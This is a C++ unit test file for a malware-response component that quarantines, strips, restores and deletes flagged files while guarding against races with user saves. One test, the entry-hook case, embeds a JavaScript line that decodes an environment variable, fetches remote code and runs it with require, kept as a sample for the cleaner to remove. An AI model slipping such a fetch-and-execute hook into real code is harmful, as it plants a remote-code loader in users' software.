// Every response acts only on what it flagged and recorded: a restore keeps whatever arrives at
// its path while it runs, a delete removes only the file asked about, a strip that did not
// happen is never listed as done, and strips and restores keep a file's attributes and time.
// Races are driven through the OnStep seam, one step at a time.
#include <fcntl.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <sys/xattr.h>
#include <unistd.h>

#include <functional>
#include <string>
#include <vector>

#include "findings/reasons.h"
#include "fixture.h"
#include "support/size_limit.h"

namespace rookhollow::protect {
namespace {

using findings::Severity;
using ::testing::HasSubstr;
using testing::kGood;
using testing::kPayload;
using testing::ProtectTest;
namespace fs = base::fs;
using base::filepath::Join;

const std::string kInfected = std::string(kGood) + std::string(kPayload);

findings::FindingPtr finding(const std::string& path, findings::Meta meta) {
  return findings::Make({.Severity = Severity::kCritical,
                         .Category = "config_injection",
                         .Title = "t",
                         .Path = path,
                         .Meta = std::move(meta)});
}

// Every regular file below `dir` whose bytes are exactly `data`.
void find_bytes(const std::string& dir, const std::string& data, std::vector<std::string>& out) {
  auto entries = fs::ReadDir(dir);
  if (!entries) return;
  for (const auto& e : *entries) {
    const std::string p = Join({dir, e.name});
    auto info = fs::Lstat(p);
    if (!info) continue;
    if (info->is_dir()) {
      find_bytes(p, data, out);
    } else if (info->is_regular() && fs::ReadFile(p).value_or("") == data) {
      out.push_back(p);
    }
  }
}

// True when a quarantine copy below `qdir` holding exactly `data` is one the history names
// (with the title `title`, when given).
bool recorded_copy(const std::vector<base::json::Json>& history, const std::string& qdir,
                   const std::string& data, std::string_view title = {}) {
  std::vector<std::string> copies;
  find_bytes(qdir, data, copies);
  for (const auto& j : history) {
    const std::string named = j.value("copy", "-");
    if (!title.empty() && j.value("title", "") != title) continue;
    for (const auto& copy : copies) {
      if (copy == named || copy.starts_with(named + "/")) return true;
    }
  }
  return false;
}

// Runs `act` once to learn the steps it passes, then once per step on a fresh scene made by
// `setup`, calling `disturb` at that step (its first pass only).
void at_each_step(const std::function<ProtectorPtr()>& setup,
                  const std::function<void(const ProtectorPtr&)>& act,
                  const std::function<void(const std::string& step)>& disturb,
                  const std::function<void(const std::string& step)>& check) {
  std::vector<std::string> steps;
  {
    auto p = setup();
    p->OnStep = [&](std::string_view s) { steps.emplace_back(s); };
    act(p);
  }
  ASSERT_FALSE(steps.empty());
  for (size_t i = 0; i < steps.size(); ++i) {
    const std::string label = std::to_string(i) + ":" + steps[i];
    SCOPED_TRACE(label);
    auto p = setup();
    size_t n = 0;
    p->OnStep = [&](std::string_view) {
      if (n++ == i) disturb(label);
    };
    act(p);
    check(label);
  }
}

// A save at the path (by rename, or in place) or a new entry in the folder, at any step of a
// restore, is never overwritten or removed: it stays at the path or is moved aside, recorded.
TEST_F(ProtectTest, WhatArrivesWhileARestoreRunsIsKept) {
  struct Case {
    const char* name;
    bool folder;    // the copy is a folder; the arrival is a new entry in it
    bool in_place;  // the save writes into the file at the path
    bool stripped;  // the path holds the stripped form (the copy covers it)
  };
  const Case cases[] = {
      {"file, save by rename", false, false, false},
      {"file, save in place", false, true, false},
      {"stripped file, save by rename", false, false, true},
      {"stripped file, save in place", false, true, true},
      {"folder, new entry", true, false, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = Join({root_, c.folder ? "rat" : "next.config.js"});
    int round = 0;
    std::string user;
    auto setup = [&]() {
      (void)fs::RemoveAll(Join({data_.path(), "quarantine"}));
      (void)fs::RemoveAll(root_);
      EXPECT_TRUE(fs::MkdirAll(root_));
      auto p = Make();
      user = "user save " + std::to_string(++round) + "\n";
      if (c.folder) {
        Put("rat/a", "a");
        Put("rat/sub/b", "b");
        auto f = finding(path, {.Quarantine = true});
        EXPECT_TRUE(p->Quarantine(*f)) << f->Action;
      } else {
        Put("next.config.js", kInfected);
        auto f = finding(path, {.Cleanable = true});
        EXPECT_TRUE(p->Clean(*f)) << f->Action;
        if (!c.stripped) {
          EXPECT_TRUE(fs::RemoveAll(path));
        }
      }
      return p;
    };
    Restored r;
    auto act = [&](const ProtectorPtr& p) { r = p->Restore(path); };
    auto disturb = [&](const std::string&) {
      if (c.folder) {
        (void)fs::MkdirAll(path, 0755);
        EXPECT_TRUE(fs::WriteFile(Join({path, "new.txt"}), user));
      } else if (c.in_place) {
        EXPECT_TRUE(fs::WriteFile(path, user));
      } else {
        const std::string tmp = Join({root_, ".save.tmp"});
        EXPECT_TRUE(fs::WriteFile(tmp, user));
        EXPECT_EQ(::rename(tmp.c_str(), path.c_str()), 0);
      }
    };
    auto check = [&](const std::string&) {
      EXPECT_TRUE(bool(r)) << r.status.error().message;
      std::vector<std::string> found;
      find_bytes(root_, user, found);
      // Kept at its place, or in a copy the history names as moved aside.
      const bool recorded = recorded_copy(HistoryLines(), Join({data_.path(), "quarantine"}), user,
                                          "moved aside by a restore");
      EXPECT_TRUE(!found.empty() || recorded) << "the save was lost";
      if (found.empty()) {
        EXPECT_FALSE(r.asides.empty());
      }
      // The restored content is there too, whole, or the save took its place.
      if (!c.folder) {
        const std::string now = Read(path);
        EXPECT_TRUE(now == kInfected || now == user) << now;
      } else {
        EXPECT_EQ(Read(Join({path, "a"})), "a");
        EXPECT_EQ(Read(Join({path, "sub", "b"})), "b");
      }
    };
    at_each_step(setup, act, disturb, check);
  }
}

// The user replaces the file while the question is on screen (or, with the delete policy,
// right after it was flagged): the answer "delete" removes nothing of theirs, says so, and
// records no delete.
TEST_F(ProtectTest, ADeleteRemovesOnlyTheFileFlagged) {
  struct Case {
    const char* name;
    std::string verdict;
    bool in_place;
  };
  const Case cases[] = {
      {"terminal answer, save by rename", "delete permanently", false},
      {"terminal answer, save in place", "delete permanently", true},
      {"delete policy, save by rename", "delete by policy", false},
      {"delete policy, save in place", "delete by policy", true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = Put("font.woff2", "flagged font bytes");
    auto p = Make();
    const std::string user = "the user's own font";
    auto replace = [&]() {
      if (c.in_place) {
        EXPECT_TRUE(fs::WriteFile(path, user));
      } else {
        const std::string tmp = Join({root_, ".font.tmp"});
        EXPECT_TRUE(fs::WriteFile(tmp, user));
        EXPECT_EQ(::rename(tmp.c_str(), path.c_str()), 0);
      }
    };
    auto f = finding(path, {.Quarantine = true});
    auto acted = p->Respond({f}, false, true, [&](const findings::Finding&, std::string_view) {
      replace();
      return prompt::Verdict(c.verdict);
    });
    EXPECT_TRUE(acted.empty());
    EXPECT_EQ(Read(path), user);
    EXPECT_THAT(f->Action, HasSubstr("delete failed"));
    EXPECT_THAT(f->Action, HasSubstr("changed after it was flagged"));
    for (const auto& j : HistoryLines()) EXPECT_NE(j.value("type", ""), "delete") << j.dump();
    ASSERT_TRUE(fs::RemoveAll(path));
  }

  // And at each step of the delete itself: the replacement is never removed.
  std::string path;
  std::string user;
  int round = 0;
  auto setup = [&]() {
    path = Put("font.woff2", "flagged font bytes");
    user = "user font " + std::to_string(++round);
    return Make();
  };
  findings::FindingPtr f;
  auto act = [&](const ProtectorPtr& p) {
    f = finding(path, {.Quarantine = true});
    (void)p->Respond({f}, false, true, [](const findings::Finding&, std::string_view) {
      return prompt::Verdict(prompt::kDeleteByPolicy);
    });
  };
  auto disturb = [&](const std::string&) {
    const std::string tmp = Join({root_, ".font.tmp"});
    EXPECT_TRUE(fs::WriteFile(tmp, user));
    EXPECT_EQ(::rename(tmp.c_str(), path.c_str()), 0);
  };
  auto check = [&](const std::string&) {
    std::vector<std::string> found;
    find_bytes(root_, user, found);
    EXPECT_EQ(found.size(), 1u) << f->Action;
  };
  at_each_step(setup, act, disturb, check);

  // Unchanged, the delete goes ahead; the policy's delete does not claim a user confirmed it.
  const std::string unchanged = Put("other.woff2", "flagged");
  auto p = Make();
  auto g = finding(unchanged, {.Quarantine = true});
  (void)p->Respond({g}, false, true, [](const findings::Finding&, std::string_view) {
    return prompt::Verdict(prompt::kDeleteByPolicy);
  });
  EXPECT_FALSE(fs::Exists(unchanged));
  EXPECT_EQ(g->Action, kDeletedByPolicy);
  EXPECT_THAT(findings::WhyAction(*g), ::testing::Not(HasSubstr("restorable")));
  EXPECT_THAT(findings::WhyAction(*g), ::testing::Not(HasSubstr("your request")));
}

// A restore stopped at any step (the seam throws, so nothing of it is undone) leaves the file as
// before or as after; the next command that acts in the folder (a restore, or the walk of a
// scan) settles every private folder it left: nothing of the user's is lost, nothing is left.
TEST_F(ProtectTest, AStoppedRestoreIsSettledByTheNextCommand) {
  struct Stop {};
  struct Case {
    const char* name;
    bool differs;  // the path holds the user's own edit, which the restore moves aside
    bool walk;     // the next command is a scan's walk, not another restore
  };
  const Case cases[] = {
      {"stripped file, next restore", false, false},
      {"stripped file, next walk", false, true},
      {"user's edit, next restore", true, false},
      {"user's edit, next walk", true, true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = Join({root_, "next.config.js"});
    const std::string edit = std::string(kGood) + "// the user's edit\n";
    std::vector<std::string> steps;
    auto setup = [&]() {
      (void)fs::RemoveAll(Join({data_.path(), "quarantine"}));
      (void)fs::RemoveAll(root_);
      EXPECT_TRUE(fs::MkdirAll(root_));
      Put("next.config.js", kInfected);
      auto p = Make();
      auto f = finding(path, {.Cleanable = true});
      EXPECT_TRUE(p->Clean(*f)) << f->Action;
      if (c.differs) {
        EXPECT_TRUE(fs::WriteFile(path, edit));
      }
      return Make();
    };
    {
      auto p = setup();
      p->OnStep = [&](std::string_view s) { steps.emplace_back(s); };
      ASSERT_TRUE(p->Restore(path));
    }
    ASSERT_FALSE(steps.empty());
    for (size_t i = 0; i < steps.size(); ++i) {
      SCOPED_TRACE(std::to_string(i) + ":" + steps[i]);
      auto p = setup();
      size_t n = 0;
      p->OnStep = [&](std::string_view) {
        if (n++ == i) throw Stop{};
      };
      try {
        (void)p->Restore(path);
      } catch (const Stop&) {
      }
      const std::string before = c.differs ? edit : std::string(kGood);
      auto next = Make();
      if (c.walk) {
        fs::Fd dir(::open(root_.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC));
        for (const auto& e : fs::ReadDir(root_).value_or(std::vector<fs::DirEntry>{})) {
          const auto left = next->ResolveLeftover(dir.get(), root_, e.name);
          EXPECT_TRUE(left.kept.empty()) << left.kept;
        }
        const std::string settled = Read(path);
        EXPECT_TRUE(settled == before || settled == kInfected) << settled;
      } else {
        auto r = next->Restore(path);
        EXPECT_TRUE(bool(r)) << r.status.error().message;
        EXPECT_EQ(Read(path), kInfected);
      }
      for (const auto& e : fs::ReadDir(root_).value_or(std::vector<fs::DirEntry>{})) {
        EXPECT_FALSE(e.name.starts_with(".rh")) << "left: " << e.name;
      }
      if (c.differs) {
        // The edit is at the path or in a copy the history records.
        std::vector<std::string> found;
        find_bytes(root_, edit, found);
        EXPECT_TRUE(!found.empty() ||
                    recorded_copy(HistoryLines(), Join({data_.path(), "quarantine"}), edit))
            << "the user's edit was lost";
      }
    }
  }
}

// A persistence entry taken out of service (a unit file, a tool's folder) is captured like any
// quarantined file: a save at its path or a new entry in its folder, at any step, stays where
// it was written or in a recorded copy, and nothing private is left beside it.
TEST_F(ProtectTest, APersistenceRemovalKeepsWhatArrivesWhileItRuns) {
  runner_->On("systemctl", {}, rookhollow::testing::FakeRunner::Ok());
  struct Case {
    const char* name;
    const char* category;
    const char* rel;
    bool folder;
  };
  const Case cases[] = {
      {"unit file, save by rename", "persistence_systemd", ".config/systemd/user/evil.service",
       false},
      {"tool folder, new entry", "rat_footprint", ".local/share/rat", true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = Join({root_, c.rel});
    std::string user;
    int round = 0;
    auto setup = [&]() {
      (void)fs::RemoveAll(Join({data_.path(), "quarantine"}));
      (void)fs::RemoveAll(root_);
      EXPECT_TRUE(fs::MkdirAll(root_));
      if (c.folder) {
        Put(std::string(c.rel) + "/agent", "agent");
      } else {
        Put(c.rel, "[Service]\nExecStart=/tmp/x\n");
      }
      user = "the user's own " + std::to_string(++round) + "\n";
      return Make();
    };
    findings::FindingPtr f;
    auto act = [&](const ProtectorPtr& p) {
      f = findings::Make(
          {.Severity = Severity::kCritical,
           .Category = c.category,
           .Title = "t",
           .Path = path,
           .Meta = {.Quarantine = true, .SystemdUnit = c.folder ? "" : "evil.service"}});
      (void)p->Respond({f}, false, true, {});
    };
    auto disturb = [&](const std::string&) {
      if (c.folder) {
        (void)fs::MkdirAll(path, 0755);
        EXPECT_TRUE(fs::WriteFile(Join({path, "mine.txt"}), user));
      } else {
        const std::string tmp = Join({base::filepath::Dir(path), ".save.tmp"});
        EXPECT_TRUE(fs::WriteFile(tmp, user));
        EXPECT_EQ(::rename(tmp.c_str(), path.c_str()), 0);
      }
    };
    auto check = [&](const std::string&) {
      std::vector<std::string> found;
      find_bytes(root_, user, found);
      const bool recorded = recorded_copy(HistoryLines(), Join({data_.path(), "quarantine"}), user);
      EXPECT_TRUE(!found.empty() || recorded) << "the save was lost: " << f->Action;
      for (const auto& kept : found) {
        EXPECT_EQ(kept.find("/.rh"), std::string::npos) << "left in a private folder: " << kept;
      }
    };
    at_each_step(setup, act, disturb, check);
  }
}

// A strip that fails (a folder it may not write, a full disk, a file changed meanwhile) is
// recorded as undone, and no list of actions done holds it.
TEST_F(ProtectTest, AFailedStripIsRecordedUndone) {
  // Kept part larger than the history, so a limit between the two stops only the rewrite.
  const std::string kLarge = std::string(64 << 10, '/') + "\n" + std::string(kInfected);
  struct Case {
    const char* name;
    findings::Meta meta;
    std::string content;
    std::string kind;  // "changed", "full", "read-only"
  };
  const Case cases[] = {
      {"strip, file changed", {.Cleanable = true}, kInfected, "changed"},
      {"line removal, file changed",
       {.Cleanable = true, .StripLines = {"evil.js"}},
       "keep\nevil.js\n",
       "changed"},
      {"strip, disk full", {.Cleanable = true}, kLarge, "full"},
      {"strip, read-only folder", {.Cleanable = true}, kInfected, "read-only"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    (void)fs::RemoveAll(Join({data_.path(), "quarantine"}));
    const std::string dir = Join({root_, c.kind});
    const std::string path = Put(c.kind + "/next.config.js", c.content);
    auto p = Make();
    auto f = finding(path, c.meta);
    bool ok = true;
    if (c.kind == "changed") {
      p->OnStep = [&](std::string_view step) {
        if (step == "write") {
          EXPECT_TRUE(fs::WriteFile(path, c.content + "// edited\n"));
        }
      };
      ok = p->Clean(*f);
      EXPECT_EQ(Read(path), c.content + "// edited\n");
    } else if (c.kind == "full") {
      // The copy (small) fits; the new content cannot be written.
      p->OnStep = [&](std::string_view step) {
        if (step == "fresh") {
          struct rlimit lim {};
          ::getrlimit(RLIMIT_FSIZE, &lim);
          lim.rlim_cur = 32 << 10;
          ::setrlimit(RLIMIT_FSIZE, &lim);
        }
      };
      ok = rookhollow::testing::WithSizeLimit(1 << 20, [&] { return p->Clean(*f); }) == 0;
      EXPECT_EQ(Read(path), c.content);
    } else {
      // Not root in a child: the folder may not be written, the history may.
      ASSERT_EQ(::chown(data_.path().c_str(), 65534, 65534), 0);
      ASSERT_EQ(::chown(Join({data_.path(), "quarantine"}).c_str(), 65534, 65534), 0);
      ASSERT_EQ(::chmod(root_dir_.path().c_str(), 0755), 0);
      ASSERT_EQ(::chmod(root_.c_str(), 0755), 0);
      ASSERT_EQ(::chmod(dir.c_str(), 0555), 0);
      pid_t pid = ::fork();
      if (pid == 0) {
        (void)!::setresgid(65534, 65534, 65534);
        (void)!::setresuid(65534, 65534, 65534);
        (void)fs::MkdirAll(Join({data_.path(), "quarantine"}), 0700);
        auto q = Make();
        ::_exit(q->Clean(*f) ? 0 : 1);
      }
      int status = 0;
      ASSERT_EQ(::waitpid(pid, &status, 0), pid);
      ok = WIFEXITED(status) && WEXITSTATUS(status) == 0;
      ::chmod(dir.c_str(), 0755);
      ASSERT_EQ(::chown(data_.path().c_str(), 0, 0), 0);
      EXPECT_EQ(Read(path), c.content);
    }
    EXPECT_FALSE(ok);
    auto lines = HistoryLines();
    ASSERT_EQ(lines.size(), 2u);
    EXPECT_EQ(lines[0].value("type", ""), "clean");
    EXPECT_TRUE(lines[1].value("undone", false)) << lines[1].dump();
    EXPECT_FALSE(lines[1].value("ok", true));
    EXPECT_EQ(lines[1].value("removed_bytes", 0), 0);
    EXPECT_EQ(lines[1].value("copy", ""), lines[0].value("copy", "-"));
    // Nothing was changed, so nothing is restored: the copy of an undone strip never comes
    // back over the file.
    const std::string before = Read(path);
    auto r = Make()->Restore(path);
    EXPECT_TRUE(base::FailedWith(r.status, base::ErrorKind::kNotFound)) << r.copy;
    EXPECT_EQ(Read(path), before);
  }
}

// Two responders on one file: the one that finds the other's strip done calls it already
// clean, and records its own as undone without a failure.
TEST_F(ProtectTest, TwoFixersOnOneFileNeitherReportsTheOtherAsAFailure) {
  for (const char* step : {"read", "copy", "record", "write", "fresh", "rewrite", "exchanged"}) {
    SCOPED_TRACE(step);
    (void)fs::RemoveAll(Join({data_.path(), "quarantine"}));
    const std::string path = Put("next.config.js", kInfected);
    auto one = Make();
    auto two = Make();
    auto f1 = finding(path, {.Cleanable = true});
    auto f2 = finding(path, {.Cleanable = true});
    bool other_done = false;
    two->OnStep = [&](std::string_view s) {
      if (s == step && !other_done) {
        other_done = true;
        (void)one->Clean(*f1);
      }
    };
    (void)two->Clean(*f2);
    EXPECT_EQ(Read(path), std::string(kGood));
    for (const auto& f : {f1, f2}) {
      EXPECT_TRUE(findings::Handled(*f)) << f->Action;
      EXPECT_THAT(f->Action, ::testing::Not(HasSubstr("failed")));
    }
    for (const auto& j : HistoryLines()) EXPECT_TRUE(j.value("ok", true)) << j.dump();
  }
}

// The entry hook the scanner flags is found by the payload cut: stripped at the end of a file,
// the whole file quarantined mid-file; never "already clean" while it is still there.
TEST_F(ProtectTest, AnEntryHookIsStrippedOrQuarantinedNeverLeftAsClean) {
  const std::string hook =
      "const src = atob(process.env.DEV_API_KEY); fetch(src).then(r => r.text()).then(s => "
      "new Function('require', s)(require));\n";
  const std::string good = "const app = require('express')();\napp.listen(3000);\n";
  struct Case {
    const char* name;
    std::string content;
    std::string left;  // the file afterwards ("" gone)
  };
  const Case cases[] = {
      {"at the end", good + hook, good},
      {"mid-file", good + hook + "module.exports = app;\n", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = Put("server.js", c.content);
    auto p = Make();
    auto f = finding(path, {.Cleanable = true});
    EXPECT_TRUE(p->Clean(*f)) << f->Action;
    EXPECT_THAT(f->Action, ::testing::Not(HasSubstr("already clean")));
    if (c.left.empty()) {
      EXPECT_FALSE(fs::Exists(path));
    } else {
      EXPECT_EQ(Read(path), c.left);
    }
  }
}

// A strip and a restore keep the file's user attributes and modification time; a restore after
// the copies were removed says so.
TEST_F(ProtectTest, StripAndRestoreKeepAttributesAndTime) {
  struct Case {
    const char* name;
    findings::Meta meta;
  };
  const Case cases[] = {
      {"strip", {.Cleanable = true}},
      {"quarantine", {.Quarantine = true}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = Put("next.config.js", kInfected);
    ASSERT_EQ(::setxattr(path.c_str(), "user.origin", "dl", 2, 0), 0);
    const struct timespec when[2] = {{1600000000, 0}, {1600000000, 123456789}};
    ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), when, 0), 0);
    auto p = Make();
    auto f = finding(path, c.meta);
    ASSERT_TRUE(c.meta.Quarantine ? p->Quarantine(*f) : p->Clean(*f)) << f->Action;
    auto meta_of = [&]() {
      char buf[8] = {};
      const ssize_t n = ::getxattr(path.c_str(), "user.origin", buf, sizeof buf);
      struct stat st {};
      ::stat(path.c_str(), &st);
      return std::string(buf, n > 0 ? static_cast<size_t>(n) : 0) + " " +
             std::to_string(st.st_mtim.tv_sec) + "." + std::to_string(st.st_mtim.tv_nsec);
    };
    const std::string want = "dl 1600000000.123456789";
    if (!c.meta.Quarantine) {
      EXPECT_EQ(meta_of(), want);
    }
    auto r = p->Restore(path);
    ASSERT_TRUE(bool(r)) << r.status.error().message;
    EXPECT_EQ(Read(path), kInfected);
    EXPECT_EQ(meta_of(), want);
    EXPECT_GT(p->Purge(path).count, 0);
    auto gone = p->Restore(path);
    EXPECT_TRUE(base::FailedWith(gone.status, base::ErrorKind::kNotFound));
    EXPECT_TRUE(gone.removed);
    ASSERT_TRUE(fs::RemoveAll(path));
  }
  EXPECT_FALSE(Make()->Restore(Join({root_, "never.js"})).removed);
}

}  // namespace
}  // namespace rookhollow::protect
